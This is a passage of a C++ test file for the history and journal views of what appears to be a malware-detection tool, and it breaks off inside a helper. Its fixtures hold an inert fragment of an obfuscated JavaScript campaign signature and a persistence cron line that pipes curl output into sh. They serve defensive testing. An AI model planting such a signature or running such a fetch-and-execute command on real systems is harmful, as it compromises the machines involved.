// rookhollow:allow-signatures (the quarantine fixture below carries a campaign signature)
#include <fcntl.h>
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <algorithm>
#include <cstdlib>
#include <fstream>
#include <optional>
#include <string>
#include <vector>

#include "base/filepath.h"
#include "base/fs.h"
#include "base/json.h"
#include "base/strings.h"
#include "base/timefmt.h"
#include "cli/history_view.h"
#include "journal/journal.h"
#include "protect/protect.h"
#include "support/cli_run.h"
#include "support/pinned.h"

namespace rookhollow::testing {
namespace {

using cli::FormatHistory;
using cli::FormatJournal;
using cli::FormatJournalAll;
using cli::ParseSince;
using journal::Event;
namespace tf = base::timefmt;

// A literal campaign signature: appended to a config file it makes a CRITICAL cleanable finding.
constexpr const char* kPayload =
    "global['!']='8-270-2';var _$_1e42=(function(l,e){var h=l.length;var g=[];})();\n";

// Creates the parent folders as well and replaces an existing file. The assertions end only this
// helper: a failure marks the test as failed, but the caller goes on unless it checks.
void write_file(const std::string& path, const std::string& text) {
  ASSERT_TRUE(base::fs::MkdirAll(base::filepath::Dir(path), 0700));
  ASSERT_TRUE(base::fs::WriteFile(path, text, 0600));
}

// A file that is missing or unreadable reads as empty, so comparing the result with text that is
// not empty also proves that the file is there.
std::string read_file(const std::string& path) {
  auto r = base::fs::ReadFile(path);
  return r ? *r : std::string();
}

// One JSON object per line, each line ended by a newline, the form in which journal.jsonl is read
// back.
std::string journal_lines(const std::vector<Event>& events) {
  std::string out;
  for (const auto& e : events) out += base::json::Marshal(journal::ToJson(e)) + "\n";
  return out;
}

// The key is put together from category, title and path, so events made with the same three are
// sightings of one finding and collapse into one row of the default view. The fixed version,
// indicator version and context return in the "via:" lines expected below.
Event finding(std::string ts, std::string sev, std::string category, std::string title,
              std::string path = {}) {
  Event e;
  e.TS = std::move(ts);
  e.Ver = "0.5.3";
  e.IOCs = "2026.1";
  e.Ctx = "guard";
  e.Kind = "finding";
  e.Sev = std::move(sev);
  e.Category = std::move(category);
  e.Title = std::move(title);
  e.Path = std::move(path);
  e.Key = e.Category + "|" + e.Title + "|" + e.Path;
  return e;
}

// For the kinds that are not findings. Severity, category and key stay unset, which is why these
// rows have a blank severity column and a severity filter drops them.
Event event(std::string ts, std::string kind) {
  Event e;
  e.TS = std::move(ts);
  e.Ver = "0.5.3";
  e.IOCs = "2026.1";
  e.Ctx = "cli";
  e.Kind = std::move(kind);
  return e;
}

// A data directory with its own config.json; RunCli's HOME stays a fresh temp folder.
class DataDir {
 public:
  // The text is stored as given, so a test can pass settings of its own; "{}" leaves each setting
  // at its default.
  explicit DataDir(const std::string& config = "{}") { write_file(dir() + "/config.json", config); }
  const std::string& dir() const { return tmp_.path(); }
  std::string file(const std::string& name) const { return dir() + "/" + name; }
  CliResult run(const std::vector<std::string>& args, const std::string& cwd = {}) const {
    // Each run gets the same data folder, so what one command stores, the next one sees. Tests
    // rely on this to scan, restore and view in sequence.
    return RunCli(args, {.cwd = cwd, .env = {{"ROOKHOLLOW_HOME", dir()}}});
  }

 private:
  base::fs::TempDir tmp_{"rh-hist-"};
};

TEST(ParseSince, UnitsDatesAndErrors) {
  // A fixed clock makes the expected times exact: "30m" has to give 2,000,000,000 - 1,800.
  const tf::Time now = tf::FromUnix(2'000'000'000);
  struct Case {
    std::string text;
    int64_t back;  // seconds before now
  };
  // Blanks around the value, capital units and a leading plus are accepted. "+2w" is 2 * 604,800 =
  // 1,209,600 seconds, and "0h" is the given moment itself.
  for (const Case& c : {Case{"30m", 1800}, Case{"24h", 86400}, Case{" 7D ", 7 * 86400},
                        Case{"+2w", 2 * 604800}, Case{"0h", 0}}) {
    auto t = ParseSince(c.text, now);
    ASSERT_TRUE(t) << c.text;
    EXPECT_EQ(tf::Unix(*t), 2'000'000'000 - c.back) << c.text;
  }
  auto none = ParseSince("  ", now);
  ASSERT_TRUE(none);
  // Blank text is not an error: it gives the zero time, which stands for no bound.
  EXPECT_EQ(*none, tf::Time{});
  auto day = ParseSince("2026-10-01", now);  // local midnight; the tests run with TZ unset or UTC
  ASSERT_TRUE(day);
  EXPECT_EQ(tf::Format(*day, "2006-01-02 15:04:05"), "2026-10-01 00:00:00");
  // Refused in turn: an unknown unit, a negative age, a unit without a number with and without a
  // sign, a fraction, a month that does not exist, and a blank between number and unit.
  for (const char* bad : {"10x", "-3d", "d", "+d", "1.5h", "2026-13-01", "7 d"}) {
    auto t = ParseSince(bad, now);
    ASSERT_FALSE(t) << bad;
  }
  // The message quotes the value in lower case and escapes the quote mark inside it, so what was
  // typed cannot be confused with the quotes around it.
  EXPECT_EQ(ParseSince("Ten\"X", now).error().message,
            "--since \"ten\\\"x\": use 30m, 24h, 7d, 2w or a date like 2026-10-01");
}

TEST(HistoryView, RowHelpers) {
  Event f = finding("t", "HIGH", "fake_font", "Fake font");
  f.Threat = "Trojan:JS/PolinRider.FakeFont";
  EXPECT_EQ(cli::Label(f), "Fake font");  // a finding below CRITICAL shows its title
  f.Sev = "CRITICAL";
  EXPECT_EQ(cli::Label(f), "Trojan:JS/PolinRider.FakeFont");
  f.Threat = std::string(45, 'a');
  // A label holds at most 44 characters. With 45 the first 43 are kept and an ellipsis takes the
  // last place; exactly 44, checked next, stay whole.
  EXPECT_EQ(cli::Label(f), std::string(43, 'a') + "\u2026");
  f.Threat = std::string(44, 'a');
  EXPECT_EQ(cli::Label(f), std::string(44, 'a'));

  struct StateCase {
    std::string action, state;
  };
  // The state is read from the wording of the action text, so a change in how responses phrase it
  // changes this column. A text that matches no special wording, such as "quarantined to /q",
  // counts as handled, and an empty one as open.
  for (const auto& c : {StateCase{"kept (user decision, unchanged file)", "allowed"},
                        StateCase{"quarantine failed: x", "FAILED"},
                        StateCase{"would have: quarantined", "dry-run"},
                        StateCase{"quarantined to /q", "handled"}, StateCase{"", "open"}}) {
    Event e = f;
    e.Action = c.action;
    EXPECT_EQ(cli::State(e), c.state) << c.action;
  }

  // The fields are added from the weakest to the strongest, and each one takes over from those
  // before it: a stored line, a name, a process id and last a path.
  Event t = event("t", "action");
  EXPECT_EQ(cli::Target(t), "");
  t.Data["line"] = "* * * * * x";
  EXPECT_EQ(cli::Target(t), "* * * * * x");
  t.Data["name"] = "";
  EXPECT_EQ(cli::Target(t), "* * * * * x");  // an empty name falls through
  t.Data["name"] = "EvilTask";
  EXPECT_EQ(cli::Target(t), "EvilTask");
  t.PID = 77;
  EXPECT_EQ(cli::Target(t), "pid 77");
  t.Path = "/p";
  EXPECT_EQ(cli::Target(t), "/p");

  // Numbers are printed as Go prints a float64, whole numbers included: exponent form starts at
  // 1e+06 and below 1e-04, so 1234567 becomes 1.234567e+06 while 100000 stays as it is. Null
  // prints as <nil>, and map keys come out in sorted order.
  EXPECT_EQ(cli::GoValue(base::json::Json(1234567)), "1.234567e+06");
  EXPECT_EQ(cli::GoValue(base::json::Json(100000)), "100000");
  EXPECT_EQ(cli::GoValue(base::json::Json(4.25)), "4.25");
  EXPECT_EQ(cli::GoValue(base::json::Json(0.00001)), "1e-05");
  EXPECT_EQ(cli::GoValue(base::json::Json(nullptr)), "<nil>");
  EXPECT_EQ(cli::GoValue(base::json::Json::parse(R"({"b":[1,"x"],"a":true})")),
            "map[a:true b:[1 x]]");
}

// The order of the list matters. Tests below pick events by position: 0 is the long title, 14 the
// clean action (after the two events and the twelve fonts before it) and 18 the sweep. An event
// inserted earlier shifts them.
std::vector<Event> default_view_events() {
  std::vector<Event> ev;
  // Seen first, so sorted first: a WARNING with a 50-byte title the user kept.
  Event longer = finding("2026-10-01T07:00:00Z", "WARNING", "install_script",
                         "01234567890123456789012345678901234567890123456789", "/p/package.json");
  longer.Why = "wl";
  // This wording is what makes the row's state "allowed".
  longer.Action = "kept (user decision, unchanged file)";
  ev.push_back(longer);
  // The first of two sightings of one C2 address by two processes.
  Event c2a = finding("2026-10-01T08:00:00Z", "CRITICAL", "c2_connection", "C2 1.2.3.4 (pid 100)");
  c2a.Threat = "Trojan:Script/PolinRider.C2";
  c2a.PID = 100;
  c2a.Matched = "1.2.3.4";
  // The process id is part of the title and so of the key, which means that the two sightings have
  // different keys. The view still has to join them into one row seen twice; type, category and
  // matched address are what they share.
  c2a.Key = "c2_connection|C2 1.2.3.4 (pid 100)|";
  c2a.Why = "wc";
  ev.push_back(c2a);
  // Twelve sightings of one fake font.
  for (int i = 0; i < 12; ++i) {
    // The minutes run from 09:00 to 09:11, which gives the row its "last seen" of 09:11, "12x" and
    // "first seen" of 09:00.
    Event f = finding(fmt::format("2026-10-01T09:{:02}:00Z", i), "HIGH", "fake_font",
                      "Fake font file", "/p/a.woff2");
    f.Why = "w1";
    ev.push_back(f);
  }
  Event clean = event("2026-10-01T09:30:00Z", "action");
  clean.Ctx = "scan";
  clean.Threat = "Trojan:JS/PolinRider.ConfigInject";
  clean.Title = "PolinRider signature in tailwind.config.js";
  clean.Path = "/p/tailwind.config.js";
  clean.Action = "clean";
  clean.Response = "Payload stripped.";
  // The byte count shows in the default row as "(79 bytes stripped)", while the copy's path
  // appears only with details.
  clean.Data = {{"removed_bytes", 79}, {"copy", "/q/1/tailwind.config.js"}};
  ev.push_back(clean);
  Event asked = event("2026-10-01T09:31:00Z", "decision");
  asked.Title = "Fake font file";
  asked.Path = "/p/a.woff2";
  asked.Action = "keep";
  asked.Note = "asked before acting: Delete the file";
  ev.push_back(asked);
  Event err = event("2026-10-01T09:32:00Z", "error");
  err.Ctx = "guard";
  err.Title = "quick pass panicked";
  // An escape character from recorded text must not reach the terminal raw: the view prints it as
  // the visible characters \x1b. The tab in the path of the next event is treated the same way.
  err.Note = "boom\x1b[2J";
  ev.push_back(err);
  Event dry = event("2026-10-01T09:33:00Z", "action");
  dry.Title = "X";
  dry.Path = "/p/x\tjs";
  dry.Action = "quarantine";
  // A failed, partial dry run brings out all three marks in one row, in the order failed, partial,
  // dry-run.
  dry.OK = false;
  dry.Data = {{"dry_run", true}, {"partial", true}};
  ev.push_back(dry);
  // A sweep is neither a detection nor an action, so it has no row in the default view.
  Event sweep = event("2026-10-01T09:34:00Z", "sweep");
  sweep.Title = "full sweep";
  ev.push_back(sweep);
  // The second sighting of the C2 address, from another process: the latest detection.
  Event c2b = c2a;
  // Starts as a copy of the first sighting, so the reason is unchanged, while time, title,
  // process, action and response are newer. The joined row has to take its state and "pid 200"
  // from this one and keep 08:00 as first seen.
  c2b.TS = "2026-10-01T10:00:00Z";
  c2b.Title = "C2 1.2.3.4 (pid 200)";
  c2b.PID = 200;
  c2b.Key = "c2_connection|C2 1.2.3.4 (pid 200)|";
  c2b.Action = "kill failed: permission denied";
  c2b.Response = "r2";
  ev.push_back(c2b);
  return ev;
}

TEST(HistoryView, DefaultViewCollapsesAndListsActions) {
  // Rows run from the oldest last sighting to the newest, so the latest detection stands nearest
  // the prompt. "first seen" is printed only for findings seen more than once, and the 50-byte
  // title is cut to 43 characters and an ellipsis.
  const std::string want =
      "  DETECTIONS (each finding once; --all shows every sighting)\n"
      "  last seen        severity  state    seen   what\n"
      "  2026-10-01 07:00 WARNING   allowed  1x     "
      "0123456789012345678901234567890123456789012\u2026  /p/package.json\n"
      "      why: wl\n"
      "  2026-10-01 09:11 HIGH      open     12x    Fake font file  /p/a.woff2\n"
      "      why: w1\n"
      "      first seen: 2026-10-01 09:00\n"
      "  2026-10-01 10:00 CRITICAL  FAILED   2x     Trojan:Script/PolinRider.C2  pid 200\n"
      "      why: wc\n"
      "      response: r2\n"
      "      first seen: 2026-10-01 08:00\n"
      "\n"
      "  ACTIONS AND DECISIONS\n"
      "  when             action      threat                                       target\n"
      "  2026-10-01 09:30 clean       Trojan:JS/PolinRider.ConfigInject            "
      "/p/tailwind.config.js  (79 bytes stripped)\n"
      "      why: Payload stripped.\n"
      "  2026-10-01 09:31 user:keep   Fake font file                               /p/a.woff2\n"
      "      note: asked before acting: Delete the file\n"
      "  2026-10-01 09:32 ERROR       quick pass panicked                          \n"
      "      note: boom\\x1b[2J\n"
      "  2026-10-01 09:33 quarantine  X                                            "
      "/p/x\\tjs  [failed]  [partial]  [dry-run]\n"
      "\n"
      "  rookhollow history --all | --details | --severity critical | --since 7d | --kind "
      "sweep | --path TEXT | --archive\n"
      "  rookhollow history --restore <path> | --allow <path> [--note \"why\"] | --remove "
      "<path>\n";
  // The events give three detection rows and four action rows, so a limit of 50 cuts nothing and
  // must equal the unlimited view.
  EXPECT_EQ(FormatJournal(default_view_events(), 50, false), want);
  EXPECT_EQ(FormatJournal(default_view_events(), 0, false), want);  // 0 keeps every row
}

TEST(HistoryView, DefaultViewLimitAndDetails) {
  // The limit keeps the last detections and the last actions, each on its own.
  const std::string want =
      "  DETECTIONS (each finding once; --all shows every sighting)\n"
      "  last seen        severity  state    seen   what\n"
      "  2026-10-01 10:00 CRITICAL  FAILED   2x     Trojan:Script/PolinRider.C2  pid 200\n"
      "      why: wc\n"
      "      response: r2\n"
      "      first seen: 2026-10-01 08:00\n"
      "      finding: C2 1.2.3.4 (pid 200)\n"
      "      matched: 1.2.3.4\n"
      "      via: guard, v0.5.3, indicators 2026.1\n"
      "\n"
      "  ACTIONS AND DECISIONS\n"
      "  when             action      threat                                       target\n"
      "  2026-10-01 09:33 quarantine  X                                            "
      "/p/x\\tjs  [failed]  [partial]  [dry-run]\n"
      "      via: cli, v0.5.3, indicators 2026.1\n"
      "\n"
      "  rookhollow history --all | --details | --severity critical | --since 7d | --kind "
      "sweep | --path TEXT | --archive\n"
      "  rookhollow history --restore <path> | --allow <path> [--note \"why\"] | --remove "
      "<path>\n";
  // With a limit of 1 one row of each part survives. The "finding:" line appears for the detection
  // because its label is the threat name, and is left out for the action, whose label already is
  // its full title.
  EXPECT_EQ(FormatJournal(default_view_events(), 1, true), want);

  // The long title follows as "finding:" under its cut label; the copy and the note show too.
  std::vector<Event> ev = default_view_events();
  // Only two events are passed, so the row under test is not mixed up with others: event 0 has a
  // title too long for its label, event 14 a threat name in place of its title.
  std::string details = FormatJournal({ev[0], ev[14]}, 50, true);
  EXPECT_NE(details.find("      finding: 01234567890123456789012345678901234567890123456789\n"
                         "      via: guard, v0.5.3, indicators 2026.1\n"),
            std::string::npos)
      << details;
  EXPECT_NE(details.find("      why: Payload stripped.\n"
                         "      finding: PolinRider signature in tailwind.config.js\n"
                         "      copy: /q/1/tailwind.config.js\n"
                         "      via: scan, v0.5.3, indicators 2026.1\n"),
            std::string::npos)
      << details;

  // Only sweeps: neither part has a row.
  EXPECT_EQ(FormatJournal({ev[18]}, 50, false), "  Nothing recorded for this selection.\n");
}

TEST(HistoryView, EveryEventView) {
  std::vector<Event> ev;
  Event start = event("2026-10-01T09:00:00Z", "sweep");
  start.Title = "full sweep started";
  ev.push_back(start);
  Event end = event("2026-10-01T09:05:00Z", "sweep");
  end.Title = "full sweep";
  // The sweep's figures leave out "warning" on purpose: the summary then shows "<nil> warning", as
  // a missing value is formatted like null.
  end.Data = {{"repos", 12}, {"critical", 1}, {"high", 0}, {"seconds", 4.5}};
  ev.push_back(end);
  Event f =
      finding("2026-10-01T09:05:01Z", "CRITICAL", "config_injection", "Sig in a.js", "/p/a.js");
  f.Threat = "Trojan:JS/PolinRider.ConfigInject";
  f.Why = "why-f";
  f.Response = "resp-f";
  f.Action = "quarantined to /q/a.js";
  ev.push_back(f);
  Event act = event("2026-10-01T09:05:02Z", "action");
  act.Action = "kill";
  act.PID = 42;
  act.Title = "node evil";
  // An explicit false gives the "[failed]" mark; the events that leave the field unset get no
  // mark.
  act.OK = false;
  ev.push_back(act);
  Event dec = event("2026-10-01T09:05:03Z", "decision");
  dec.Action = "delete";
  dec.Path = "/p/b.js";
  ev.push_back(dec);
  Event err = event("2026-10-01T09:06:00Z", "error");
  err.Title = "watcher panicked";
  err.Note = "stack";
  ev.push_back(err);

  // This view does not collapse anything: one row per event, in the order given. An error's note
  // stands below its row without a label, unlike in the details view further down, where it is
  // "note: stack".
  EXPECT_EQ(FormatJournalAll(ev, 50, false),
            "  when             kind      severity  what\n"
            "  2026-10-01 09:00 sweep               full sweep started\n"
            "  2026-10-01 09:05 sweep               full sweep: 12 repos, 1 critical, 0 high, "
            "<nil> warning in 4.5s\n"
            "  2026-10-01 09:05 finding   CRITICAL  Trojan:JS/PolinRider.ConfigInject  /p/a.js  "
            "-> quarantined to /q/a.js\n"
            "      why: why-f\n"
            "      response: resp-f\n"
            "  2026-10-01 09:05 action              kill  node evil  pid 42  [failed]\n"
            "  2026-10-01 09:05 decision            user answered delete  /p/b.js\n"
            "  2026-10-01 09:06 error               watcher panicked\n"
            "      stack\n");

  // With upload marks: the fifth column, and "central upload:" among the details.
  for (size_t i = 0; i < ev.size(); ++i) ev[i].Uploaded = i % 2 == 0;
  // Positions 0, 2 and 4 are marked as uploaded. The limit of 2 leaves positions 4 and 5, hence
  // one row "uploaded" and one "waiting". The column exists only when events carry a mark: the
  // same events had none in the call above.
  EXPECT_EQ(FormatJournalAll(ev, 2, true),
            "  when             kind      severity  upload    what\n"
            "  2026-10-01 09:05 decision            uploaded  user answered delete  /p/b.js\n"
            "      via: cli, v0.5.3, indicators 2026.1\n"
            "      central upload: uploaded\n"
            "  2026-10-01 09:06 error               waiting   watcher panicked\n"
            "      note: stack\n"
            "      via: cli, v0.5.3, indicators 2026.1\n"
            "      central upload: waiting\n");
}

// Five records that differ in what identifies the target: an original path, a process id, a task
// name and a cron line. They also cover the failed, dry-run and partial marks, and are used for
// the table, for the command with the journal off and for the import into the journal.
std::vector<protect::Entry> history_entries() {
  protect::Entry clean;
  clean.TS = "2026-10-01T09:30:00";
  clean.Type = "clean";
  clean.Original = "/p/tailwind.config.js";
  clean.Copy = "/q/1/tailwind.config.js";
  clean.Title = "PolinRider signature in tailwind.config.js";
  clean.Threat = "Trojan:JS/PolinRider.ConfigInject";
  clean.Evidence = {"literal signature \"x\""};
  clean.RemovedBytes = 79;
  // A recorded reason is what "why:" shows. The kill below has none, so its first piece of
  // evidence takes that place.
  clean.Reason = "Payload stripped.";
  protect::Entry kill;
  kill.TS = "2026-10-01T09:31:00";
  kill.Type = "kill";
  kill.PID = 4242;
  kill.Cmd = "node evil.js";
  // Without a threat name the title fills the threat column, cut to 38 bytes with no ellipsis; the
  // details then print it in full.
  kill.Title = "Malicious process with a title longer than thirty-eight bytes";
  kill.Evidence = {"cmdline marker", "second"};
  kill.OK = false;
  protect::Entry task;
  task.TS = "2026-10-01T09:32:00";
  task.Type = "schtask";
  task.Name = "EvilTask";
  // Title and threat are the same, so the details have no "finding:" line to add for this entry.
  task.Title = "T";
  task.Threat = "T";
  task.DryRun = true;
  protect::Entry partial;
  partial.TS = "2026-10-01T09:32:30";
  partial.Type = "quarantine";
  partial.Original = "/p/rat";
  partial.Copy = "/q/2/rat";
  partial.Threat = "Backdoor:Script/PolinRider.Persist";
  partial.Partial = true;
  protect::Entry cron;
  cron.TS = "2026-10-01T09:33:00";
  cron.Type = "cron";
  cron.Line = "* * * * * curl x|sh";
  cron.Threat = "Backdoor:Script/PolinRider.Persist";
  return {clean, kill, task, partial, cron};
}

// Expected both from FormatHistory directly and from the built program when the journal is off, so
// one change to the table shows up in two tests.
const char* const kHistoryTable =
    "  when                action      threat                                 path\n"
    "  2026-10-01T09:30:00 clean       Trojan:JS/PolinRider.ConfigInject      "
    "/p/tailwind.config.js  (79 bytes stripped)\n"
    "      why: Payload stripped.\n"
    "  2026-10-01T09:31:00 kill        Malicious process with a title longer  pid 4242  "
    "[failed]\n"
    "      why: cmdline marker\n"
    "  2026-10-01T09:32:00 schtask     T                                      EvilTask  "
    "[dry-run]\n"
    "  2026-10-01T09:32:30 quarantine  Backdoor:Script/PolinRider.Persist     /p/rat  "
    "[partial]\n"
    "  2026-10-01T09:33:00 cron        Backdoor:Script/PolinRider.Persist     "
    "* * * * * curl x|sh\n"
    "\n  rookhollow history --details | --restore <path> | --allow <path> | --remove <path>\n";

TEST(HistoryView, ProtectionHistoryTable) {
  EXPECT_EQ(FormatHistory(history_entries(), false), kHistoryTable);
  // Details add to the plain table and take nothing away: the full title where the label differs
  // from it, each piece of evidence on a line of its own, the command and the copy's path.
  EXPECT_EQ(FormatHistory(history_entries(), true),
            "  when                action      threat                                 path\n"
            "  2026-10-01T09:30:00 clean       Trojan:JS/PolinRider.ConfigInject      "
            "/p/tailwind.config.js  (79 bytes stripped)\n"
            "      why: Payload stripped.\n"
            "      finding: PolinRider signature in tailwind.config.js\n"
            "      - literal signature \"x\"\n"
            "      copy: /q/1/tailwind.config.js\n"
            "  2026-10-01T09:31:00 kill        Malicious process with a title longer  pid 4242  "
            "[failed]\n"
            "      why: cmdline marker\n"
            "      finding: Malicious process with a title longer than thirty-eight bytes\n"
            "      - cmdline marker\n"
            "      - second\n"
            "      cmd: node evil.js\n"
            "  2026-10-01T09:32:00 schtask     T                                      EvilTask  "
            "[dry-run]\n"
            "  2026-10-01T09:32:30 quarantine  Backdoor:Script/PolinRider.Persist     /p/rat  "
            "[partial]\n"
            "      copy: /q/2/rat\n"
            "  2026-10-01T09:33:00 cron        Backdoor:Script/PolinRider.Persist     "
            "* * * * * curl x|sh\n"
            "\n  rookhollow history --details | --restore <path> | --allow <path> | --remove "
            "<path>\n");
}

// A strip recorded before it was made and then undone is not listed as done: its failure is,
// and nothing at all when another responder had made the same change.
TEST(HistoryView, UndoneChangesAreNotListedAsDone) {
  // An undone record carries 0 removed bytes and the copy path of the record it takes back. The
  // optional result separates a failure (false) from a change that simply was not needed (unset).
  auto entry = [](const char* copy, bool undone, std::optional<bool> ok) {
    protect::Entry e;
    e.TS = "2026-10-01T09:30:00";
    e.Type = "clean";
    e.Original = "/p/x.js";
    e.Copy = copy;
    e.Threat = "T";
    e.RemovedBytes = undone ? 0 : 79;
    e.Undone = undone;
    e.OK = ok;
    return e;
  };
  // Copy 1 was undone with a failure and leaves one "[failed]" row. Copy 2 was undone without one
  // and leaves nothing. Copy 3 stands as a real strip. Five records therefore give two rows.
  const std::vector<protect::Entry> entries = {
      entry("/q/1/x.js", false, std::nullopt), entry("/q/1/x.js", true, false),
      entry("/q/2/x.js", false, std::nullopt), entry("/q/2/x.js", true, std::nullopt),
      entry("/q/3/x.js", false, std::nullopt)};
  const std::string table = FormatHistory(entries, false);
  EXPECT_EQ(std::count(table.begin(), table.end(), '\n'), 5) << table;  // header, 2 rows, hints
  EXPECT_NE(table.find("/p/x.js  [failed]"), std::string::npos) << table;
  // Equal first and last positions mean that the phrase occurs at most once, so neither undone
  // strip is shown as done.
  EXPECT_EQ(table.find("bytes stripped"), table.rfind("bytes stripped")) << table;

  std::vector<journal::Event> events;
  // The same records, turned into journal events, have to pass through the other view with the
  // same result.
  for (const auto& e : entries) events.push_back(protect::eventFor("cli", e));
  const std::string view = FormatJournal(events, 50, false);
  EXPECT_NE(view.find("[failed]"), std::string::npos) << view;
  EXPECT_EQ(view.find("bytes stripped"), view.rfind("bytes stripped")) << view;
  EXPECT_NE(view.find("bytes stripped"), std::string::npos) << view;
}

// ---- the command, run as the built program ----

// Events far in the past and far in the future, so that ages never depend on today.
std::vector<Event> aged_events() {
  // The years 2001 and 2099 put the first event outside "--since 7d" and the others inside it
  // whenever the tests run. The order in the returned list is also the line order in the file,
  // which the upload test depends on.
  Event old_f =
      finding("2001-02-03T04:05:06Z", "CRITICAL", "config_injection", "Old sig", "/p/old.js");
  old_f.Threat = "Trojan:JS/PolinRider.ConfigInject";
  old_f.Why = "old why";
  Event new_w =
      finding("2099-01-01T00:00:00Z", "WARNING", "history_payload", "New warn", "/p/new.js");
  new_w.Why = "new why";
  Event new_h = finding("2099-01-02T00:00:00Z", "HIGH", "fake_font", "New high", "/p/n.woff2");
  new_h.Why = "high why";
  Event sweep = event("2099-01-03T00:00:00Z", "sweep");
  sweep.Title = "scan started";
  return {old_f, new_w, new_h, sweep};
}

TEST(HistoryCommand, SelectionOptions) {
  DataDir d;
  // The two extra lines are text that is not JSON and an object that lacks the fields of an event.
  // Neither may appear in the outputs below or stop the lines before them from being read.
  write_file(d.file("journal.jsonl"), journal_lines(aged_events()) + "not json\n{\"ts\":\"x\"}\n");

  // Choosing a kind switches to the view with one row per event, without --all being given.
  CliResult since = d.run({"history", "--since", "7d", "--kind", "finding"});
  EXPECT_EQ(since.code, 0);
  EXPECT_EQ(since.out,
            "  when             kind      severity  what\n"
            "  2099-01-01 00:00 finding   WARNING   New warn  /p/new.js\n"
            "      why: new why\n"
            "  2099-01-02 00:00 finding   HIGH      New high  /p/n.woff2\n"
            "      why: high why\n");

  // A severity alone selects findings; an unknown name is refused; "info" has no bound.
  CliResult bogus = d.run({"history", "--severity", "bogus", "--all"});
  EXPECT_EQ(bogus.code, 2);
  EXPECT_EQ(bogus.err, "  x --severity \"bogus\": not one of info, warning, high, critical\n");
  // The severity is a lower bound and its letter case is ignored: "High" keeps HIGH and CRITICAL
  // and drops the WARNING.
  CliResult high = d.run({"history", "--severity", "High", "--all"});
  EXPECT_EQ(high.out,
            "  when             kind      severity  what\n"
            "  2001-02-03 04:05 finding   CRITICAL  Trojan:JS/PolinRider.ConfigInject  /p/old.js\n"
            "      why: old why\n"
            "  2099-01-02 00:00 finding   HIGH      New high  /p/n.woff2\n"
            "      why: high why\n");
  CliResult info = d.run({"history", "--severity", "info", "--json", "--limit", "0"});
  auto parsed = base::json::Parse(info.out);
  ASSERT_TRUE(parsed) << info.out;
  // The three findings remain; the sweep has no severity, so it is left out even at the lowest
  // name. A limit of 0 keeps every match.
  EXPECT_EQ(parsed->size(), 3u);
  // A severity bound drops events without one, whatever --kind says.
  CliResult sweeps = d.run({"history", "--severity", "warning", "--kind", "sweep"});
  EXPECT_EQ(sweeps.out, "  i Nothing recorded for this selection.\n");

  // The path filter matches any part of the path and ignores case, so "N.WOFF" finds /p/n.woff2.
  // It keeps the default view, whose actions part is left out altogether when it has no rows.
  CliResult path = d.run({"history", "--path", "N.WOFF", "--limit", "1"});
  EXPECT_EQ(path.out,
            "  DETECTIONS (each finding once; --all shows every sighting)\n"
            "  last seen        severity  state    seen   what\n"
            "  2099-01-02 00:00 HIGH      open     1x     New high  /p/n.woff2\n"
            "      why: high why\n"
            "\n"
            "  rookhollow history --all | --details | --severity critical | --since 7d | --kind "
            "sweep | --path TEXT | --archive\n"
            "  rookhollow history --restore <path> | --allow <path> [--note \"why\"] | --remove "
            "<path>\n");

  CliResult bad = d.run({"history", "--since", "10x"});
  EXPECT_EQ(bad.code, 2);
  EXPECT_EQ(bad.out, "");
  EXPECT_EQ(bad.err, "  x --since \"10x\": use 30m, 24h, 7d, 2w or a date like 2026-10-01\n");
  // A value that starts with a dash is refused as well, not silently taken as no bound.
  EXPECT_EQ(d.run({"history", "--since", "-3d"}).code, 2);
  // The bound is inclusive: the event at exactly midnight on the named day is kept, the one a day
  // earlier is not.
  CliResult date = d.run({"history", "--since", "2099-01-02", "--all"});
  EXPECT_EQ(date.out,
            "  when             kind      severity  what\n"
            "  2099-01-02 00:00 finding   HIGH      New high  /p/n.woff2\n"
            "      why: high why\n"
            "  2099-01-03 00:00 sweep               scan started\n");

  CliResult none = d.run({"history", "--path", "nothing-like-this"});
  EXPECT_EQ(none.code, 0);
  EXPECT_EQ(none.out, "  i Nothing recorded for this selection.\n");
  // With --json an empty selection is an empty list, so a program reading the output can parse it
  // in either case.
  EXPECT_EQ(d.run({"history", "--path", "nothing-like-this", "--json"}).out, "[]\n");

  CliResult opt = d.run({"history", "--bogus"});
  EXPECT_EQ(opt.code, 2);
  EXPECT_NE(opt.err.find("Usage: rookhollow history [filters]"), std::string::npos);
  // Asking for the options ends with 2, the same code as an unknown option.
  EXPECT_EQ(d.run({"history", "-h"}).code, 2);
}

TEST(HistoryCommand, JsonKeepsRawTextAndTheLimit) {
  DataDir d;
  // The title holds control characters and HTML signs, the two groups that the JSON and terminal
  // outputs treat differently.
  Event f = finding("2099-01-01T00:00:00Z", "HIGH", "fake_font", "a\x1b]0;x\x07 <b>&", "/p/a");
  Event g = finding("2099-01-02T00:00:00Z", "HIGH", "fake_font", "second", "/p/b");
  write_file(d.file("journal.jsonl"), journal_lines({f, g}));
  CliResult r = d.run({"history", "--json", "--limit", "1"});
  EXPECT_EQ(r.code, 0);
  // The limit keeps the newest event, and fields without a value, such as the reason or the
  // process id, are left out of the object.
  EXPECT_EQ(r.out,
            "[\n  {\n    \"ts\": \"2099-01-02T00:00:00Z\",\n    \"ver\": \"0.5.3\",\n"
            "    \"iocs\": \"2026.1\",\n    \"ctx\": \"guard\",\n    \"kind\": \"finding\",\n"
            "    \"sev\": \"HIGH\",\n    \"category\": \"fake_font\",\n    \"title\": \"second\",\n"
            "    \"path\": \"/p/b\",\n    \"key\": \"fake_font|second|/p/b\"\n  }\n]\n");
  CliResult all = d.run({"history", "--json"});
  EXPECT_NE(all.out.find("\"title\": \"a\\u001b]0;x\\u0007 \\u003cb\\u003e\\u0026\""),
            std::string::npos)
      << all.out;
  // The terminal views escape the same title.
  CliResult text = d.run({"history", "--all"});
  EXPECT_NE(text.out.find("a\\x1b]0;x\\x07 <b>&  /p/a\n"), std::string::npos) << text.out;
}

TEST(HistoryCommand, NotUploadedNeedsAnUploadURL) {
  DataDir d;
  write_file(d.file("journal.jsonl"), journal_lines(aged_events()));
  CliResult r = d.run({"history", "--not-uploaded"});
  EXPECT_EQ(r.code, 2);
  // Refused with the reason, because on a machine that never uploads every event would otherwise
  // be listed as waiting.
  EXPECT_EQ(r.err,
            "  x upload_url is not set, so nothing is uploaded from this machine. See: "
            "rookhollow help feedback\n");
}

// Runs the command in this process, so that a test can install the upload marker.
CliResult run_in_process(const std::string& data_dir, const std::vector<std::string>& args) {
  // Lives until the function returns, so the command has a home folder of its own for the whole
  // call. The variables belong to the whole test process, and only standard output is captured, so
  // r.err stays unset.
